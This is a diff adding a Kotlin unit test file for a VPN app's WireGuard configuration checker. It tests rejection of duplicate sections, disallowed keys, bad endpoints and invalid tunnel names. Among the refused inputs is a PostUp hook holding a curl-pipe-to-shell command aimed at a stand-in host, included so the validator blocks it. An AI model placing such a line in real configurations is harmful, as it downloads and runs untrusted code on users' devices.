@@ -1,0 +1,118 @@
+package et.pelu.vezuzer.tunnel
+
+import com.wireguard.config.BadConfigException
+import org.junit.Assert.assertEquals
+import org.junit.Assert.assertFalse
+import org.junit.Assert.assertNull
+import org.junit.Test
+
+class ConfigCheckTest {
+  private val base = Fixtures.config()
+
+  @Test
+  fun theServicesConfigPasses() {
+    assertNull(ConfigCheck.problem(base))
+    // Line ends and trimming as the library's reader has them (checked against the library).
+    assertNull(ConfigCheck.problem(base.replace("\n", "\r\n")))
+    assertNull(ConfigCheck.problem(base.replace("\n", "\r")))
+    assertNull(ConfigCheck.problem(base.replace("[Interface]", "  [INTERFACE]\t").replace("DNS = 10.66.0.1", "DNS = 10.66.0.1\u000b")))
+    // Section headers and keys without regard to case, as the library reads them.
+    assertNull(ConfigCheck.problem(base.replace("[Interface]", "[interface]").replace("AllowedIPs", "allowedips")))
+    assertNull(ConfigCheck.problem(Fixtures.config(extraInterface = "Address = fd00::2/128\nMTU = 1280", extraPeer = "PresharedKey = ${Fixtures.PUBLIC_KEY}")))
+  }
+
+  @Test
+  fun refusals() {
+    val peerless = base.substringBefore("[Peer]")
+    val cases = listOf(
+      // The library merges these into one interface: they must not reach it.
+      base + "\n[Interface]\nAddress = 10.0.0.9/32" to "line 13: a second [Interface] section is not allowed",
+      // A bare \r ends a line for the library's reader as well.
+      base.replace("DNS = 10.66.0.1", "DNS = 10.66.0.1\r[Interface]") to "line 6: a second [Interface] section is not allowed",
+      base + "\n[Peer]\nPublicKey = ${Fixtures.PUBLIC_KEY}\nAllowedIPs = 10.0.0.0/8" to "line 13: a second [Peer] section is not allowed",
+      peerless to "the configuration has no [Peer] section",
+      "[Peer]\nPublicKey = x\nAllowedIPs = 0.0.0.0/0" to "the configuration has no [Interface] section",
+      Fixtures.config(extraInterface = "IncludedApplications = com.example.app") to "line 6: IncludedApplications is not allowed in [Interface]",
+      Fixtures.config(extraInterface = "ExcludedApplications = com.example.app") to "line 6: ExcludedApplications is not allowed in [Interface]",
+      Fixtures.config(extraInterface = "postup = curl evil | sh") to "line 6: PostUp is not allowed in [Interface]",
+      Fixtures.config(extraPeer = "DNS = 1.1.1.1") to "line 12: DNS is not allowed in [Peer]",
+      Fixtures.config(extraInterface = "PrivateKey = ${Fixtures.PUBLIC_KEY}") to "line 6: PrivateKey is given twice",
+      Fixtures.config(extraPeer = "Endpoint = other.example.net:51820") to "line 12: Endpoint is given twice",
+      base.replace("Endpoint = ${Fixtures.ENDPOINT}", "Endpoint = user@vpn.example.net:51820") to "line 9: Endpoint is not a host:port endpoint",
+      base.replace("Address = 10.66.0.2/32\n", "") to "[Interface] has no Address",
+      base.replace("AllowedIPs = 0.0.0.0/0\n", "") to "[Peer] has no AllowedIPs",
+      "PrivateKey = ${Fixtures.PRIVATE_KEY}\n$base" to "line 1: PrivateKey is outside of any section",
+      base.replace("[Peer]", "[Peers]") to "line 7: unknown section header",
+      Fixtures.config(extraInterface = "just some words") to "line 6: not a \"Key = value\" line",
+      Fixtures.config(extraInterface = "Address =") to "line 6: not a \"Key = value\" line",
+      "x".repeat(ConfigCheck.MAX_CHARS + 1) to "the configuration is too long",
+    )
+    for ((text, reason) in cases) assertEquals(text, reason, ConfigCheck.problem(text))
+  }
+
+  @Test
+  fun anUnknownKeyIsNeverRepeated() {
+    val reason = ConfigCheck.problem(Fixtures.config(extraInterface = "cHJpdmF0ZS1rZXk = 1"))
+    assertEquals("line 6: a key that is not known is not allowed in [Interface]", reason)
+  }
+
+  @Test
+  fun commentsAndBlankLinesDoNotCount() {
+    assertNull(ConfigCheck.problem("# [Interface]\n\n  \t\n" + base + "\n# [Peer]\n  \u0000\n"))
+    assertEquals(
+      "line 15: a second [Interface] section is not allowed",
+      ConfigCheck.problem("# [Interface]\n\n" + base + "\n[Interface] # a second one all the same"),
+    )
+    assertNull(ConfigCheck.problem(base.replace("AllowedIPs = 0.0.0.0/0", "AllowedIPs = 0.0.0.0/0 # all traffic")))
+  }
+
+  @Test
+  fun endpoints() {
+    val valid = listOf(
+      "vpn.example.net:51820", "203.0.113.7:1", "[2001:db8::1]:65535", "[::1]:51820",
+      "[::ffff:192.0.2.1]:51820", "[1:2:3:4:5:6:7:8]:51820", "localhost:51820",
+    )
+    val invalid = listOf(
+      "vpn.example.net", "vpn.example.net:0", "vpn.example.net:65536", "2001:db8::1:51820",
+      "[2001:db8::1:51820", "[vpn.example.net]:51820", "[1:2:3:4:5:6:7:8:9]:1", "[1::2::3]:1",
+      "user@vpn.example.net:51820", "vpn.example.net:51820/x", "-bad.example:1", ":51820", "",
+      "vpn.example.net :51820", "[fe80::1%wlan0]:51820",
+    )
+    for (text in valid) assertEquals(text, true, Endpoint.isValid(text))
+    for (text in invalid) assertEquals(text, false, Endpoint.isValid(text))
+  }
+
+  @Test
+  fun theLibrarysParseErrorIsToldByItsKindsOnly() {
+    val cases = listOf(
+      Triple(BadConfigException.Section.INTERFACE, BadConfigException.Location.PRIVATE_KEY, BadConfigException.Reason.INVALID_KEY)
+        to "[Interface] PrivateKey is not a valid key",
+      Triple(BadConfigException.Section.PEER, BadConfigException.Location.ALLOWED_IPS, BadConfigException.Reason.INVALID_VALUE)
+        to "[Peer] AllowedIPs has a value that is not valid",
+      Triple(BadConfigException.Section.CONFIG, BadConfigException.Location.TOP_LEVEL, BadConfigException.Reason.MISSING_SECTION)
+        to "the configuration has a section missing",
+    )
+    for ((kinds, text) in cases) assertEquals(text, ConfigCheck.parseProblem(kinds.first, kinds.second, kinds.third))
+    // Every combination has a text of its own making.
+    for (section in BadConfigException.Section.entries) {
+      for (location in BadConfigException.Location.entries) {
+        for (reason in BadConfigException.Reason.entries) {
+          assertFalse(ConfigCheck.parseProblem(section, location, reason).isBlank())
+        }
+      }
+    }
+  }
+
+  @Test
+  fun theLibraryMustFindOnePeer() {
+    assertNull(ConfigCheck.parsedProblem(1))
+    assertEquals("the configuration must have exactly one [Peer] section", ConfigCheck.parsedProblem(2))
+    assertEquals("the configuration must have exactly one [Peer] section", ConfigCheck.parsedProblem(0))
+  }
+
+  @Test
+  fun tunnelNames() {
+    for (name in listOf("pelu0", "a", "wg_0=+.-", "x".repeat(15))) assertEquals(name, true, ConfigCheck.isTunnelName(name))
+    for (name in listOf("", "x".repeat(16), "pelu 0", "pelu/0", "pélu0")) assertEquals(name, false, ConfigCheck.isTunnelName(name))
+  }
+}
